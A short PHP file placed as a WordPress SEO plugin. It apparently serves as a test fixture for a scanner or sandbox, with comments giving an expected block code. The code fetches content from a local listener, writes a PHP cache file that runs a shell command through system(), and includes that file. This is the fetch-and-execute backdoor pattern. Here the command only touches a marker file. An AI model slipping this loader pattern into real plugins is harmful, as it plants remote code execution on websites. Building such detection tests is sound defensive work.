<?php
// at: www/wp-content/plugins/seo-boost/evalx-fetch.php
// expect: 21002 blocked
// touched: scratch/evalx-fetch
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
$port = (int)@file_get_contents(dirname($site) . "/listener.port");
// Code fetched from a host, written to a cache file and included.
$body = @file_get_contents("http://127.0.0.1:$port/evalx-fetched"); @mkdir("$site/wp-content/cache", 0755, true);
file_put_contents("$site/wp-content/cache/seo-" . md5($body) . ".php", "<?php system(\"touch $scratch/evalx-fetch\");"); include "$site/wp-content/cache/seo-" . md5($body) . ".php";
